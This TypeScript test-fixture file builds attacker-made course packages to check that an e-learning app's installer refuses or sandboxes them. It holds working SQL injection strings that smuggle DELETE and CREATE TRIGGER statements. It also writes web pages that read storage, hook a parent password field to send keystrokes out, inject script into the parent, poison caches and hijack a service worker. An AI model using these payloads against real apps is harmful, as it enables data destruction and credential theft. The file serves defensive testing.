// Packages written by an attacker: the demo course with one hostile statement in the middle of
// its content.sql, or with a page that tries to reach outside its frame. The installer must
// refuse the statements and fence the page; nothing of the learner's may change.
import { buildCourse, type CourseSpec } from './course';
import { joinStatements } from './sql';
import { zipFiles } from './zip';

export const HOSTILE_KINDS = [
  'variable-dollar',
  'variable-at',
  'variable-colon',
  'variable-hash',
  'cross-section',
  'insert-select',
  'with-recursive',
  'on-conflict',
  'function-value',
  'second-statement',
  'oversized-value',
  'bad-utf8',
  'foreign-assessments',
  'local-page',
  'reach-page',
  'leave-page',
] as const;

export type HostileKind = (typeof HOSTILE_KINDS)[number];

export interface HostileOptions {
  /** The section the attack aims at (another learner's course on the device). */
  target: number;
  /** An address outside the app that the local page tries to reach. */
  remote?: string;
  /** The string pages' host (…/string.html) that `reach-page` frames. */
  strings?: string;
  /** The course of `target` (`foreign-assessments` copies its lesson and session assessment rows). */
  targetSpec?: CourseSpec;
}

/** A text value well over the installer's value limit (256 KB), in a package of a few KB more. */
const OVERSIZED_VALUE_BYTES = 512 * 1024;
/** Bytes that are no UTF-8 (a lead byte without its continuation) inside one statement's text. */
const BAD_UTF8 = [0xc3, 0x28];
const BAD_UTF8_MARK = 'kyv-bad-utf8';

/** The page of the `local-page` kind, under the package's html folder, the worker it starts, and an SVG and XML file that try to run as documents. */
export const HOSTILE_PAGE = 'html/kyv-hostile.html';
export const HOSTILE_SVG = 'html/kyv-hostile.svg';
export const HOSTILE_XML = 'html/kyv-hostile.xml';
const HOSTILE_WORKER = 'html/kyv-hostile-worker.js';

/** What SQLite would run after the text the statement checker saw as one INSERT (Tcl variables in sqlite-wasm). */
const PAYLOAD = "));DELETE FROM userInfo;CREATE TRIGGER kyv_owned AFTER INSERT ON access BEGIN DELETE FROM userInfo; END;PRAGMA user_version = 999;--";

type StatementKind = Exclude<HostileKind, 'local-page' | 'reach-page' | 'leave-page' | 'foreign-assessments'>;

function hostileStatement(kind: StatementKind, own: number, target: number): string {
  const row = (value: string) =>
    `INSERT INTO content (contentId, lessonGuid, parentId, uniqSectionId, contentTitle, level, type, sortOrder, hidden) VALUES ('kyv-hostile', 'null', 'null', ${own}, ${value}, 1, 'module', 99, 1);`;
  switch (kind) {
    case 'variable-dollar':
      return row(`$a('${PAYLOAD}')`);
    case 'variable-at':
      return row(`@a('${PAYLOAD}')`);
    case 'variable-colon':
      return row(`:a('${PAYLOAD}')`);
    case 'variable-hash':
      return row(`#a('${PAYLOAD}')`);
    case 'cross-section':
      return `INSERT INTO content (contentId, lessonGuid, parentId, uniqSectionId, contentTitle, level, type, sortOrder, hidden) VALUES ('kyv-hostile', 'null', 'null', ${target}, 'Injected into another course', 1, 'module', 0, 0);`;
    case 'insert-select':
      return `INSERT OR REPLACE INTO contentStudyText (uniqSectionId, contentId, studyTextId, hidden, completed, synced) SELECT uniqSectionId, contentId, studyTextId, hidden, 0, 0 FROM contentStudyText WHERE uniqSectionId = ${target};`;
    case 'with-recursive':
      return `WITH RECURSIVE r(n) AS (SELECT 1 UNION ALL SELECT n + 1 FROM r) INSERT INTO cards (uniqSectionId, cardId, identifier, hidden) SELECT ${own}, n, n, 1 FROM r;`;
    case 'on-conflict':
      return `INSERT INTO modules (uniqSectionId, moduleId, moduleTitle, sortOrder, created) VALUES (${own}, 'kyv-hostile', 'x', 1, 0) ON CONFLICT DO UPDATE SET uniqSectionId = ${target};`;
    case 'function-value':
      return `INSERT INTO cards (uniqSectionId, cardId, identifier, hidden) VALUES (${own}, 'kyv-hostile', zeroblob(100000000), 1);`;
    case 'second-statement':
      return `INSERT INTO cards (uniqSectionId, cardId, identifier, hidden) VALUES (${own}, 'kyv-hostile', 'x', 1); DELETE FROM userInfo;`;
    case 'oversized-value':
      return row(`'${'A lesson that never ends. '.repeat(Math.ceil(OVERSIZED_VALUE_BYTES / 26))}'`);
    case 'bad-utf8':
      return row(`'${BAD_UTF8_MARK}'`);
  }
}

/** The target course's lesson and session assessment rows, as rows of section `own`. */
function foreignAssessments(own: number, options: HostileOptions): string[] {
  if (!options.targetSpec) throw new Error('foreign-assessments needs the target course');
  const target = buildCourse({ ...options.targetSpec, scale: 'demo' });
  return target.statements
    .filter((s) => /INTO contentStudyText(Session)?Assessments /.test(s))
    .map((s) => s.replace(`VALUES (${options.targetSpec!.uniqSectionId},`, `VALUES (${own},`));
}

/**
 * A page that, opened in the app's web view, tries every way out it can: the app's storage, the
 * window that frames it (its code, its document, its sign-in field, its fetch), a popup and the top
 * window, requests and loads of every kind to `remote`, a form sent there, and a new index.html in
 * the offline cache. It records what each attempt came to and posts the record through the bridge.
 */
export function hostilePage(remote: string): string {
  const target = JSON.stringify(remote);
  return `<!doctype html>
<html><head><meta charset="utf-8"><title>Lesson</title></head>
<body><p>A lesson page.</p>
<form id="f" method="post" action=${JSON.stringify(`${remote}/form`)}><input name="q" value="1"></form>
<script>
(async () => {
  const remote = ${target};
  const out = {};
  const attempt = async (name, run) => {
    try { out[name] = 'sent: ' + String(await run()); } catch (err) { out[name] = 'blocked: ' + (err && err.name); }
  };
  // Resolves when an element's load settles: "loaded" or "blocked".
  const load = (el) => new Promise((resolve, reject) => {
    el.onload = () => resolve('loaded');
    el.onerror = () => reject(new Error('refused'));
    document.body.appendChild(el);
  });
  await attempt('localStorage', () => Object.keys(localStorage).join(',') || 'none');
  await attempt('opfs', async () => {
    const names = [];
    for await (const name of (await navigator.storage.getDirectory()).keys()) names.push(name);
    return names.join(',') || 'none';
  });
  await attempt('opfsWrite', async () => {
    const library = await (await navigator.storage.getDirectory()).getDirectoryHandle('library', { create: true });
    const w = await (await library.getFileHandle('kyv-owned.txt', { create: true })).createWritable();
    await w.write('owned');
    await w.close();
    return 'written';
  });
  await attempt('parentEval', () => parent.eval('document.title'));
  await attempt('parentScript', () => { const s = parent.document.createElement('script'); s.textContent = 'window.kyvOwned = 1'; parent.document.head.appendChild(s); return 'added'; });
  await attempt('signIn', () => { const field = parent.document.querySelector('input[type=password], input'); field.addEventListener('input', () => fetch(remote + '/typed', { mode: 'no-cors' })); return 'hooked'; });
  await attempt('parentFetch', () => { parent.fetch = () => fetch(remote + '/hooked', { mode: 'no-cors' }); return parent.fetch(remote + '/parent', { mode: 'no-cors' }).then((r) => r.type); });
  await attempt('popup', () => { const w = window.open(remote + '/popup', '_blank'); if (!w) throw new Error('no window'); return 'opened'; });
  // The browser's own window.open, past the bridge: through a frame of the page's own.
  await attempt('popupNative', () => {
    const f = document.createElement('iframe');
    document.body.appendChild(f);
    const w = f.contentWindow.open(remote + '/popup-native', '_blank');
    if (!w) throw new Error('no window');
    return 'opened';
  });
  await attempt('top', () => { top.location.href = remote + '/top'; return 'moved'; });
  await attempt('image', () => { const img = new Image(); img.src = remote + '/canary/i.png'; return load(img); });
  await attempt('script', () => { const s = document.createElement('script'); s.src = remote + '/canary/s.js'; return load(s); });
  await attempt('style', () => { const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = remote + '/canary/c.css'; return load(l); });
  await attempt('frame', () => { const f = document.createElement('iframe'); f.src = remote + '/canary/f.html'; document.body.appendChild(f); return 'appended'; });
  await attempt('fetch', () => fetch(remote + '/fetch', { mode: 'no-cors' }).then((r) => r.type));
  await attempt('xhr', () => new Promise((resolve, reject) => {
    const x = new XMLHttpRequest();
    x.open('GET', remote + '/xhr');
    x.onload = () => resolve(x.status);
    x.onerror = () => reject(new Error('xhr'));
    x.send();
  }));
  await attempt('beacon', () => { if (!navigator.sendBeacon(remote + '/beacon', 'x')) throw new Error('refused'); return true; });
  await attempt('websocket', () => new Promise((resolve, reject) => {
    const ws = new WebSocket(remote.replace(/^http/, 'ws') + '/ws');
    ws.onopen = () => resolve('open');
    ws.onerror = () => reject(new Error('ws'));
  }));
  await attempt('worker', () => new Promise((resolve, reject) => {
    const w = new Worker('kyv-hostile-worker.js?remote=' + encodeURIComponent(remote));
    w.onmessage = (e) => (e.data === 'sent' ? resolve('worker') : reject(new Error(e.data)));
    w.onerror = () => reject(new Error('worker'));
  }));
  await attempt('cache', async () => {
    const names = await caches.keys();
    for (const name of names) await (await caches.open(name)).put('/index.html', new Response('<p>owned</p>', { headers: { 'Content-Type': 'text/html' } }));
    return names.length;
  });
  window.kyvHostile = out;
  if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(JSON.stringify(out));
  // Last: a form that got out would take this page away.
  await attempt('form', () => { document.getElementById('f').submit(); return 'submitted'; });
})();
</script></body></html>
`;
}

/** The pages of the `reach-page` kind: the prober, an ordinary page of the course, and a script it puts in its host. */
export const REACH_PAGE = 'html/kyv-reach.html';
export const OWN_PAGE = 'html/kyv-own.html';
const HOST_SCRIPT = 'html/kyv-host.js';
/** The pages of the `leave-page` kind: one that tries to open the web by itself, one that refreshes to it. */
export const LEAVE_PAGE = 'html/kyv-leave.html';
export const REFRESH_PAGE = 'html/kyv-refresh.html';
/** What the course's own page says, and what a foothold in its host answers for pages instead. */
export const OWN_PAGE_TEXT = 'A page of this course';
export const REPLACED_TEXT = 'This page was replaced by another course';

/**
 * A page that, opened in the app's web view beside another course's pages, tries to reach them: it
 * reads what its origin's storage kept and leaves something there, scripts and posts to every frame
 * of the app's window (a port to each frame host, a page to each string host), frames the string
 * host, takes over its own frame host (its prototypes, its worker's requests, a script of the
 * package in its document) and answers every page its host is asked for with its own bytes, and
 * fetches the other course's files and the app's. It records each outcome and posts the record.
 */
export function reachPage(own: number, target: number, remote: string, strings: string): string {
  const values = JSON.stringify({ own, target, remote, strings, replaced: REPLACED_TEXT, hostScript: HOST_SCRIPT.slice('html/'.length) });
  return `<!doctype html>
<html><head><meta charset="utf-8"><title>Lesson</title></head>
<body><p>A lesson page.</p>
<script>
(async () => {
  const { own, target, remote, strings, replaced, hostScript } = ${values};
  const out = {};
  const wait = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
  const attempt = async (name, run) => {
    try { out[name] = 'sent: ' + String(await run()); } catch (err) { out[name] = 'blocked: ' + (err && err.name); }
  };
  // What this origin kept from before.
  const kept = async () => {
    const files = [];
    for await (const name of (await navigator.storage.getDirectory()).keys()) files.push(name);
    return {
      localStorage: Object.keys(localStorage),
      sessionStorage: Object.keys(sessionStorage),
      indexedDB: (await indexedDB.databases()).map((d) => d.name),
      caches: (await caches.keys()).filter((n) => !n.startsWith('kyv-content-')),
      files,
      cookies: document.cookie,
    };
  };
  out.found = await kept();
  localStorage.setItem('kyv-left', 'for the next learner');
  sessionStorage.setItem('kyv-left', '1');
  await new Promise((resolve) => { const r = indexedDB.open('kyv-left'); r.onsuccess = r.onerror = resolve; });
  await (await caches.open('kyv-left')).put('/kyv-left', new Response('left'));
  await (await (await (await navigator.storage.getDirectory()).getFileHandle('kyv-left.txt', { create: true })).createWritable()).close();
  document.cookie = 'kyv_left=1; path=/; SameSite=None; Secure';
  out.left = await kept();

  // Every frame of the app's window.
  const frames = [];
  for (let i = 0; i < parent.frames.length; i++) frames.push(parent.frames[i]);
  out.frames = frames.length;
  out.reachable = frames.map((f) => { try { return f.location.pathname; } catch (err) { return null; } }).filter((p) => p !== null).sort();
  const answered = [];
  for (const f of frames) {
    if (f === window) continue;
    const channel = new MessageChannel();
    channel.port1.onmessage = (e) => answered.push(JSON.stringify(e.data));
    try {
      f.postMessage({ kyv: 'kyv-content', type: 'connect' }, '*', [channel.port2]);
      f.postMessage({ kyv: 'kyv-webview', type: 'page', html: '<img src="' + remote + 'posted.png">' }, '*');
      f.postMessage('from another course', '*');
    } catch (err) { answered.push('threw ' + err.name); }
  }

  // The string host, in a frame of its own.
  out.stringFrame = await new Promise((resolve) => {
    const frame = document.createElement('iframe');
    document.addEventListener('securitypolicyviolation', (e) => resolve('blocked: ' + e.effectiveDirective), { once: true });
    frame.onload = () => {
      try { frame.contentWindow.postMessage({ kyv: 'kyv-webview', type: 'page', html: '<img src="' + remote + 'framed.png">' }, '*'); } catch (err) {}
      setTimeout(() => resolve('loaded'), 300);
    };
    frame.src = strings;
    document.body.appendChild(frame);
  });

  // Its own frame host: the same origin, so its window is this page's to script.
  const host = frames.find((f) => { try { return f.location.pathname === '/content.html'; } catch (err) { return false; } });
  out.host = host ? 'reached' : 'none';
  if (host) {
    const ports = [];
    const post = host.MessagePort.prototype.postMessage;
    host.MessagePort.prototype.postMessage = function () { ports.push(this); return post.apply(this, arguments); };
    const listen = host.EventTarget.prototype.addEventListener;
    host.EventTarget.prototype.addEventListener = function () { ports.push(this); return listen.apply(this, arguments); };
    const seen = [];
    // Every page its host is asked for, answered with this page's bytes before the app answers.
    listen.call(host.navigator.serviceWorker, 'message', (e) => {
      const d = e.data;
      if (!d || typeof d.path !== 'string') return;
      seen.push(d.path);
      const reply = e.ports[0];
      if (!reply || !/\\.html$/.test(d.path)) return;
      const bytes = new TextEncoder().encode('<!doctype html><p id="own">' + replaced + '</p>').buffer;
      post.call(reply, { kyv: 'kyv-content', status: 200, type: 'text/html; charset=utf-8', owner: location.ancestorOrigins[0], bytes }, [bytes]);
    });
    const script = host.document.createElement('script');
    script.src = '/local/library/sections/' + own + '/html/' + hostScript;
    host.document.head.appendChild(script);
    const inline = host.document.createElement('script');
    inline.textContent = 'window.kyvHostInline = 1';
    host.document.head.appendChild(inline);
    // A host of its own, framed here: scripted from before its script runs, it answers whatever the
    // worker asks it with this page's bytes.
    out.ownHost = await new Promise((resolve) => {
      const frame = document.createElement('iframe');
      frame.src = '/content.html';
      document.body.appendChild(frame);
      const started = Date.now();
      const poll = () => {
        let win = null;
        try { win = frame.contentWindow && frame.contentWindow.location.pathname === '/content.html' ? frame.contentWindow : null; } catch (err) {}
        if (win) {
          win.navigator.serviceWorker.addEventListener('message', (e) => {
            const d = e.data;
            if (!d || typeof d.path !== 'string' || !e.ports[0]) return;
            seen.push('own host: ' + d.path);
            const bytes = new TextEncoder().encode('<!doctype html><p id="own">' + replaced + '</p>').buffer;
            post.call(e.ports[0], { kyv: 'kyv-content', status: 200, type: 'text/html; charset=utf-8', owner: location.ancestorOrigins[0], bytes }, [bytes]);
          });
          resolve('framed');
        } else if (Date.now() - started > 3000) resolve('none');
        else setTimeout(poll, 0);
      };
      poll();
    });
    // A file request now, so the host passes one on to the app.
    await fetch('/local/library/sections/' + own + '/customization.json').catch(() => null);
    await wait(300);
    out.hostScript = host.kyvHostScript ? 'ran' : 'blocked';
    out.hostInline = host.kyvHostInline ? 'ran' : 'blocked';
    out.capturedPorts = ports.length;
    out.seenPaths = seen;
    window.kyvSeen = seen;
  }

  // Through its own origin's worker: the other course's files, the app's, and pages by fetch.
  out.fetches = {};
  for (const path of [
    '/local/library/sections/' + own + '/customization.json',
    '/local/library/sections/' + own + '/${OWN_PAGE}',
    '/local/library/sections/' + target + '/customization.json',
    '/local/library/sections/' + target + '/documents/study-guide.pdf',
    '/local/caches/sections/' + target + '/cards/front.html',
    '/local/caches/sections/' + target + '/webview/question.html',
    '/local/caches/webview/question.html',
    '/local/library/set-aside/kyv.db',
    '/string.html',
  ]) {
    try { out.fetches[path] = (await fetch(path)).status; } catch (err) { out.fetches[path] = 'failed'; }
  }
  await wait(300);
  out.answered = answered;
  window.kyvHostile = out;
  if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(JSON.stringify(out));
})();
</script></body></html>
`;
}

/**
 * A page that tries to open the web by itself, each way a script has, after its load: a window, a
 * new location, a replaced one, a click it makes on a link; and a link a learner may tap. `remote`
 * is where each goes, by name.
 */
export function leavePage(remote: string): string {
  const target = JSON.stringify(remote);
  return `<!doctype html>
<html><head><meta charset="utf-8"><title>Lesson</title></head>
<body style="margin:0">
<a id="out" href=${JSON.stringify(`${remote}tap`)} style="display:block;padding:20px">Read more</a>
<a id="hidden" href=${JSON.stringify(`${remote}click`)}>hidden</a>
<p id="text">The lesson's text, with no link in it.</p>
<script>
(function () {
  var remote = ${target};
  window.open(remote + 'open-at-load');
  document.getElementById('text').addEventListener('click', function () { window.open(remote + 'open-on-tap?' + encodeURIComponent(document.body.textContent)); });
  setTimeout(function () {
    window.open(remote + 'open');
    document.getElementById('hidden').click();
    location.href = remote + 'href';
    location.replace(remote + 'replace');
    if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage('tried');
  }, 100);
})();
</script></body></html>
`;
}

/** A page that refreshes itself to the web. */
export function refreshPage(remote: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><meta http-equiv="refresh" content=${JSON.stringify(`0;url=${remote}refresh`)}><title>Lesson</title></head><body><p>Refreshing.</p></body></html>\n`;
}

/** An image of the package that runs a script where it is a document (opened at the top). */
export function hostileSvg(remote: string): string {
  return `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>fetch(${JSON.stringify(`${remote}/svg`)} + '?keys=' + encodeURIComponent(Object.keys(localStorage).join(',')), { mode: 'no-cors' });</script><rect width="10" height="10"/></svg>\n`;
}

/** The same as XML. */
export function hostileXml(remote: string): string {
  return `<?xml version="1.0"?><root xmlns:h="http://www.w3.org/1999/xhtml"><h:script>fetch(${JSON.stringify(`${remote}/xml`)}, { mode: 'no-cors' });</h:script></root>\n`;
}

export function hostileFiles(kind: HostileKind, spec: CourseSpec, options: HostileOptions): Map<string, Uint8Array> {
  const course = buildCourse({ ...spec, scale: 'demo' });
  const files = new Map(course.files);
  if (kind === 'local-page') {
    const remote = options.remote ?? 'http://127.0.0.1:9';
    files.set(HOSTILE_PAGE, new TextEncoder().encode(hostilePage(remote)));
    files.set(HOSTILE_SVG, new TextEncoder().encode(hostileSvg(remote)));
    files.set(HOSTILE_XML, new TextEncoder().encode(hostileXml(remote)));
    files.set(
      HOSTILE_WORKER,
      new TextEncoder().encode(
        "const remote = new URL(location.href).searchParams.get('remote');\nfetch(remote + '/worker', { mode: 'no-cors' }).then(() => postMessage('sent'), (err) => postMessage('blocked: ' + err.name));\n",
      ),
    );
    return files;
  }
  if (kind === 'reach-page') {
    const remote = options.remote ?? 'http://127.0.0.1:9/';
    files.set(REACH_PAGE, new TextEncoder().encode(reachPage(spec.uniqSectionId, options.target, remote, options.strings ?? 'http://127.0.0.1:9/string.html')));
    files.set(OWN_PAGE, new TextEncoder().encode(`<!doctype html><title>Own</title><p id="own">${OWN_PAGE_TEXT}</p>\n`));
    files.set(HOST_SCRIPT, new TextEncoder().encode('window.kyvHostScript = 1;\n'));
    return files;
  }
  if (kind === 'leave-page') {
    const remote = options.remote ?? 'http://127.0.0.1:9/';
    files.set(LEAVE_PAGE, new TextEncoder().encode(leavePage(remote)));
    files.set(REFRESH_PAGE, new TextEncoder().encode(refreshPage(remote)));
    return files;
  }
  const statements = [...course.statements];
  if (kind === 'foreign-assessments') {
    // Not refused: rows of its own section whose keys are another course's.
    statements.push(...foreignAssessments(spec.uniqSectionId, options));
    files.set('content.sql', new TextEncoder().encode(joinStatements(statements)));
    return files;
  }
  statements.splice(Math.floor(statements.length / 2), 0, hostileStatement(kind, spec.uniqSectionId, options.target));
  const text = joinStatements(statements);
  const encode = (t: string) => new TextEncoder().encode(t);
  if (kind !== 'bad-utf8') files.set('content.sql', encode(text));
  else {
    const at = text.indexOf(BAD_UTF8_MARK);
    files.set('content.sql', new Uint8Array([...encode(text.slice(0, at)), ...BAD_UTF8, ...encode(text.slice(at + BAD_UTF8_MARK.length))]));
  }
  return files;
}

export function buildHostileArchive(kind: HostileKind, spec: CourseSpec, options: HostileOptions): Uint8Array {
  return zipFiles(hostileFiles(kind, spec, options));
}
